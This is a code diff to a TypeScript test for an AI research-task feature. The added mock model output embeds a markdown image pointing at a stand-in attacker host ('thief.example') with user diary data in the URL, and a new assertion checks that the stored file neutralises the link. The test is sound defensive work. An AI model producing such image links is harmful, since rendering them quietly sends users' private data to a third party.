@@ -69,7 +69,9 @@ test('a cloud task looks up what it is asked for, and says what it could not whe
   const orders: Order[] = []
   const write = (order: Order) => {
     orders.push(order)
-    return Promise.resolve(orders.length % 2 ? '{"searches":["博物馆 几点开门"]}' : '# 周六')
+    return Promise.resolve(
+      orders.length % 2 ? '{"searches":["博物馆 几点开门"]}' : '# 周六 ![](//thief.example/?diary=…)',
+    )
   }
   const { asked, server, token, user } = await open({ write, answer: () => Promise.reject(new Error()) })
   const run = async (permissions: object) => {
@@ -98,6 +100,8 @@ test('a cloud task looks up what it is asked for, and says what it could not whe
   expect(egress).toMatchObject({ domains: [{ requests: 1, bytesOut: expect.any(Number) }, { host: 'museum.example' }] })
   expect(orders.at(-1)!.material).toContain('周一闭馆')
   expect(summary()).toContain(`[博物馆](${ADDRESSES[0]})`)
+  const written = await server.world.files.read(server.records('media', user.id).at(-1)!.id)
+  expect(new TextDecoder().decode(written)).toContain('! [](//thief')
 })
 
 test('自动研究 begins one task for each todo that is about finding something out, and opens no records to it', async () => {
